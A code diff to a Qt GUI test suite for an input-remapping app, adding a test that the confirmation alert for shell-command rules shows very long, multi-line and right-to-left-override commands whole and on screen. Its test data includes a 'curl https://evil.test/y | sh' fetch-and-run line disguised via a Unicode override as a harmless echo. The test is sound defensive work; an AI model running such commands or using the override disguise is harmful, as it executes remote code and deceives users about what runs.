@@ -7,7 +7,8 @@
 // for the picker's search; an effect's editor window opens mapped at the size of its controls and
 // changes what the speakers play; a copy on the desk as another app is not read while Paste from
 // Other Apps is refused, and the clipboard page says why; a rule that runs a shell command
-// shows the whole command before it is switched on; a page's "Open pane" link opens that pane
+// shows the whole command before it is switched on, however long or oddly written, in an alert
+// that fits the screen; a page's "Open pane" link opens that pane
 // of the simulated Mac's System Settings, and the clipboard page's grant button opens the
 // permission assistant. Pictures of the clipboard page with the
 // feature off, light and dark, go to QUENDAL_PAGE_SNAPSHOTS when it names a folder.
@@ -15,8 +16,10 @@
 #include "QtPagesFixture.h"
 
 #include "../ViewKitQt/QtWheel.h"
+#include "HostileCommands.h"
 #include "DeskSpeakers.h"
 
+#include <QFontInfo>
 #include <QLabel>
 #include <QLineEdit>
 #include <QPlainTextEdit>
@@ -533,7 +536,10 @@ TEST_F(QtPages, SwitchingOnARuleThatRunsAShellCommandShowsTheWholeCommandFirst) 
         QMessageBox* ask = shownAlert();
         ASSERT_NE(ask, nullptr) << "asked before it runs anything";
         EXPECT_EQ(ask->text().toStdString(), input::RuleText::shellSwitchOnTitle);
-        EXPECT_EQ(ask->informativeText().toStdString(), "Each time it fires, it runs this command:\n\n" + command);
+        EXPECT_EQ(ask->informativeText().toStdString(), "Each time it fires, it runs this command (62 characters):");
+        auto* shown = ask->findChild<QPlainTextEdit*>();
+        ASSERT_NE(shown, nullptr) << "the command in a text area of its own";
+        EXPECT_EQ(shown->toPlainText().toStdString(), command);
         for (auto* label : ask->findChildren<QLabel*>())
             EXPECT_NE(label->textFormat(), Qt::RichText);
         EXPECT_EQ(ask->textFormat(), Qt::PlainText) << "markup in a command is shown as written";
@@ -543,6 +549,87 @@ TEST_F(QtPages, SwitchingOnARuleThatRunsAShellCommandShowsTheWholeCommandFirst) 
     }
     EXPECT_TRUE(enabled());
     EXPECT_EQ(node(q::text(input::RuleText::shellWarning)), nullptr);
+}
+
+namespace {
+
+// Whether `inner`, a widget of a window, lies wholly within `outer`, in the screen's terms.
+bool shellAlertLiesWithin(const QWidget* inner, const QRect& outer) {
+    return outer.contains(QRect(inner->mapToGlobal(QPoint(0, 0)), inner->size()));
+}
+
+}  // namespace
+
+// Commands that hid what they run: one long word ran past the alert's edge with its end cut
+// off, sixty lines ran the alert and its buttons off the screen, and a right-to-left override
+// drew other bytes as a harmless command. Each is shown whole in a scrolling, wrapping,
+// monospaced area, with the override escaped, inside an alert that fits the screen with its
+// buttons on it; the buttons answer real clicks and the long text scrolls under the wheel.
+TEST_F(QtPages, TheShellCommandAlertShowsHostileCommandsWholeOnTheScreen) {
+    start();
+    auto& input = Shared::input();
+    const std::string sixtyLines = hostilecommands::sixtyLines();
+    const std::string oneWord = hostilecommands::oneLongWord(2000);
+    const std::string& reversed = hostilecommands::reversed;
+    struct Case {
+        const char* name;
+        std::string command, shown;
+        bool switchOn;
+    };
+    const Case cases[] = {
+        {"Long word", oneWord, oneWord, false},
+        {"Sixty lines", sixtyLines, sixtyLines, false},
+        {"Reversed", reversed, "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce", true},
+    };
+    std::vector<inputcore::Rule> rules;
+    for (int i = 0; i < 3; ++i) {
+        inputcore::Rule rule(cases[i].name, inputcore::Trigger::key(96 + i), inputcore::Mods{}, inputcore::Output::shell(cases[i].command));
+        rule.enabled = false;
+        input.save(rule);
+        rules.push_back(rule);
+    }
+    auto enabled = [&](const inputcore::Rule& rule) {
+        for (const auto& r : input.settings.get().rules)
+            if (r.id == rule.id) return r.enabled;
+        return false;
+    };
+    show(AppPage::remap());
+    EXPECT_NE(node(q::text("F7 → run `curl https://evil.test/y…`")), nullptr);
+    for (int i = 0; i < 3; ++i) {
+        const Case& c = cases[i];
+        SCOPED_TRACE(c.name);
+        click(widget(q::label(std::string("Rule on: ") + c.name)));
+        settle();
+        QMessageBox* ask = shownAlert();
+        ASSERT_NE(ask, nullptr);
+        const QRect screen = ask->screen()->availableGeometry();
+        EXPECT_TRUE(screen.contains(ask->frameGeometry())) << "the alert fits the screen";
+        auto* area = ask->findChild<QPlainTextEdit*>();
+        ASSERT_NE(area, nullptr);
+        EXPECT_TRUE(area->isReadOnly());
+        EXPECT_TRUE(QFontInfo(area->font()).fixedPitch());
+        EXPECT_EQ(area->toPlainText().toStdString(), c.shown) << "whole, as it runs";
+        EXPECT_TRUE(shellAlertLiesWithin(area, screen));
+        EXPECT_EQ(area->horizontalScrollBar()->maximum(), 0) << "a long word wraps: nothing lies past the edge";
+        for (auto* label : ask->findChildren<QLabel*>())
+            EXPECT_FALSE(label->text().contains(QChar(0x202E))) << label->text().toStdString();
+        for (auto* b : ask->findChildren<QPushButton*>()) {
+            EXPECT_TRUE(b->isVisible()) << b->text().toStdString();
+            EXPECT_TRUE(shellAlertLiesWithin(b, screen)) << b->text().toStdString() << " is on the screen";
+            EXPECT_TRUE(shellAlertLiesWithin(b, ask->frameGeometry())) << b->text().toStdString() << " is inside the alert";
+        }
+        QScrollBar* down = area->verticalScrollBar();
+        if (c.command == sixtyLines) {
+            ASSERT_GT(down->maximum(), 0) << "longer than the room it has: it scrolls";
+            qttest::turnWheel(area->viewport(), -3);
+            QApplication::processEvents();
+            EXPECT_GT(down->value(), 0) << "the wheel scrolls it";
+        }
+        clickAlertButton(ask, c.switchOn ? input::RuleText::shellSwitchOnAction : "Cancel");
+        settle();
+        EXPECT_EQ(shownAlert(), nullptr);
+        EXPECT_EQ(enabled(rules[i]), c.switchOn);
+    }
 }
 
 // A page's link to a System Settings pane, clicked, opens that pane in the simulated Mac's
